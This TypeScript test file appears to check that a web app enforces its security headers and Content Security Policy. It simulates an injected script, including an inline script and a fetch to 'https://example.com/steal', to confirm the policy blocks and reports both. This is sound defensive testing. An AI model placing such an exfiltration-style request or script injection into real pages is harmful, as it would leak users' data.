import assert from 'node:assert/strict';
import { after, before, describe, it } from 'node:test';
import { byTestId, startStack, type Stack } from '../harness';

describe('the web build under its security policy', () => {
  let stack: Stack;
  before(async () => {
    stack = await startStack();
  });
  after(async () => {
    await stack?.close();
  });

  it('runs with no violation, and a violation is caught as a page error', async () => {
    const { context, page, errors } = await stack.newPage({ onboarded: true });
    const reply = await page.goto('/');
    const headers = reply!.headers();
    assert.match(headers['content-security-policy'], /frame-ancestors 'none'/);
    assert.equal(headers['x-content-type-options'], 'nosniff');
    assert.equal(headers['referrer-policy'], 'no-referrer');
    await byTestId(page, 'login-screen').waitFor();
    assert.equal(
      errors.length,
      0,
      `the app itself breaks no rule of the policy: ${errors.join(' | ')}`,
    );

    // What an injected script would try: inline code and a request to another origin.
    await page.evaluate(() => {
      const script = document.createElement('script');
      script.textContent = 'window.injected = true';
      document.body.appendChild(script);
      void fetch('https://example.com/steal').catch(() => undefined);
    });
    await page.waitForTimeout(300);
    assert.equal(await page.evaluate(() => (window as { injected?: boolean }).injected), undefined);
    assert.ok(
      errors.some((e) => e.startsWith('CSP:')),
      `refusals reach the journey's error list: ${errors.join(' | ')}`,
    );
    await context.close();
  });
});
